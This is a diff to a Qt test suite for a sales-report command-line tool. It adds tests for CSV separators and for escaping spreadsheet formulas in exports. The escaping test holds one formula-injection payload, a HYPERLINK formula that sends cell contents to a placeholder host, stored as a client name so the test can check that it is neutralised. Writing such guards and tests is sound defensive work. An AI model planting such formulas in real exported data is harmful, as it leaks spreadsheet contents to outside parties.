@@ -40,6 +40,9 @@ private Q_SLOTS:
     void refusedOutputs_data();
     void refusedOutputs();
     void searchFormatsAndGroups();
+    void csvSeparators_data();
+    void csvSeparators();
+    void formulasGuardedForSpreadsheets();
     // Last: it changes the fixture's prices.
     void journalHistoryAndUndo();
 
@@ -201,6 +204,12 @@ void tst_Cli::failures_data()
                                          << QString() << QByteArray() << 1 << "--saida FILE";
     QTest::newRow("unknown format") << QStringList { "search", "--formato", "xls" } << QString()
                                     << QByteArray() << 1 << "invalid --formato: xls\n";
+    QTest::newRow("separator without csv")
+        << QStringList { "search", "--formato", "tsv", "--separador", ";" } << QString()
+        << QByteArray() << 1 << "--separador is for --formato csv\n";
+    QTest::newRow("unknown separator")
+        << QStringList { "search", "--formato", "csv", "--separador", "|" } << QString()
+        << QByteArray() << 1 << "invalid --separador: |";
     QTest::newRow("unknown column")
         << QStringList { "search", "--agrupar", "CLIENTE,LUCRO" } << QString() << QByteArray() << 1
         << "unknown column for --agrupar: LUCRO\n";
@@ -257,8 +266,8 @@ void tst_Cli::helpAndVersion_data()
     QTest::addColumn<QStringList>("texts");
     const QStringList help { "Usage: sobrela-cli search [options]\n",
         "       sobrela-cli report [options] [--pdf FILE]", "\"mariadb --batch\"",
-        "A FILE is written whole or not at all", "--vendedor <CODFUNC>", "--imprimir <PRINTER>",
-        "-h, --help", "--version", "Exit status: 0 on success" };
+        "A FILE is written whole or not at all", "--vendedor <CODFUNC>", "--separador <S>",
+        "--imprimir <PRINTER>", "-h, --help", "--version", "Exit status: 0 on success" };
     QTest::newRow("help") << QStringList { "--help" } << 0 << help;
     QTest::newRow("help after a command")
         << QStringList { "search", "--de", "x", "-h" } << 0 << help;
@@ -493,8 +502,8 @@ void tst_Cli::searchFormatsAndGroups()
     QFile file(csv);
     QVERIFY(file.open(QIODevice::ReadOnly));
     const QList<QByteArray> csvLines = file.readAll().split('\n');
-    QCOMPARE(csvLines.first(), QByteArray("\xEF\xBB\xBFnumped,qt,VENDA\r"));
-    QCOMPARE(csvLines.at(csvLines.size() - 2), QByteArray("Total,\"7,5\",\"44,25\"\r"));
+    QCOMPARE(csvLines.first(), QByteArray("\xEF\xBB\xBFnumped;qt;VENDA\r"));
+    QCOMPARE(csvLines.at(csvLines.size() - 2), QByteArray("Total;7,5;44,25\r"));
 
     // XLSX needs its file and writes it.
     const QString xlsx = folder.filePath(QStringLiteral("itens.xlsx"));
@@ -507,4 +516,72 @@ void tst_Cli::searchFormatsAndGroups()
         + period);
     QCOMPARE(r.status, 1);
     QVERIFY2(r.err.contains(QStringLiteral("itens.csv")), qPrintable(r.err));
+}
+
+// The locale's separator unless --separador names another; a field holding
+// the separator is quoted.
+void tst_Cli::csvSeparators_data()
+{
+    QTest::addColumn<QStringList>("separator");
+    QTest::addColumn<QString>("locale");
+    QTest::addColumn<QByteArray>("header");
+    QTest::addColumn<QByteArray>("total");
+    QTest::newRow("decimal point")
+        << QStringList() << "en_US.UTF-8" << QByteArray("numped,qt,VENDA")
+        << QByteArray("Total,7.5,44.25");
+    QTest::newRow("comma asked for")
+        << QStringList { "--separador", "," } << "pt_BR.UTF-8" << QByteArray("numped,qt,VENDA")
+        << QByteArray("Total,\"7,5\",\"44,25\"");
+    QTest::newRow("tab asked for")
+        << QStringList { "--separador", "tab" } << "pt_BR.UTF-8" << QByteArray("numped\tqt\tVENDA")
+        << QByteArray("Total\t7,5\t44,25");
+}
+
+void tst_Cli::csvSeparators()
+{
+    QFETCH(QStringList, separator);
+    QFETCH(QString, locale);
+    QFETCH(QByteArray, header);
+    QFETCH(QByteArray, total);
+#ifdef Q_OS_WIN
+    if (locale != QLatin1String("pt_BR.UTF-8"))
+        QSKIP("Windows takes the number formats from the user's settings, not the environment");
+#endif
+    const Run r = run(QStringList { "search", "--formato", "csv", "--colunas", "PEDIDO,qt,VENDA",
+                          "--de", "2026-03-10", "--ate", "2026-03-15" }
+            + separator,
+        locale);
+    QCOMPARE(r.err, QString());
+    QCOMPARE(r.status, 0);
+    const QList<QByteArray> lines = r.out.toUtf8().split('\n');
+    QCOMPARE(lines.first(), header + '\r'); // the mark read away as UTF-8
+    QCOMPARE(lines.at(lines.size() - 2), total + '\r');
+}
+
+// A client's name that a spreadsheet would run gets an apostrophe in the
+// formats a spreadsheet opens; the search's own output, read by scripts,
+// keeps it as it is, and is otherwise the same as --formato tsv.
+void tst_Cli::formulasGuardedForSpreadsheets()
+{
+    const QString name = QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"clique\")");
+    DB_TRY(db->exec("update cadcliente set cliente = '=HYPERLINK(\"http://x.test/?\"&A1,"
+                    "\"clique\")' where codcli = 100"));
+    const QStringList period { "--de", "2026-03-10", "--ate", "2026-03-15" };
+    const Run plain = run(QStringList { "search" } + period);
+    const Run tsv = run(QStringList { "search", "--formato", "tsv" } + period);
+    const Run csv = run(QStringList { "search", "--formato", "csv" } + period);
+    DB_TRY(db->exec("update cadcliente set cliente = 'Cliente Um' where codcli = 100"));
+    for (const Run &r : { plain, tsv, csv }) {
+        QCOMPARE(r.err, QString());
+        QCOMPARE(r.status, 0);
+    }
+    QVERIFY2(plain.out.contains(u'\t' + name + u'\t'), qPrintable(plain.out));
+    // The export's Total line aside (before VENDA, SOBRELA and the last line end).
+    QStringList tsvLines = tsv.out.split(u'\n');
+    const QString total = tsvLines.takeAt(tsvLines.size() - 4);
+    QVERIFY2(total.startsWith(QLatin1String("Total\t")), qPrintable(tsv.out));
+    QCOMPARE(tsvLines, QString(plain.out).replace(name, u'\'' + name).split(u'\n'));
+    QVERIFY2(csv.out.contains(
+                 QStringLiteral(";\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"clique\"\")\";")),
+        qPrintable(csv.out));
 }
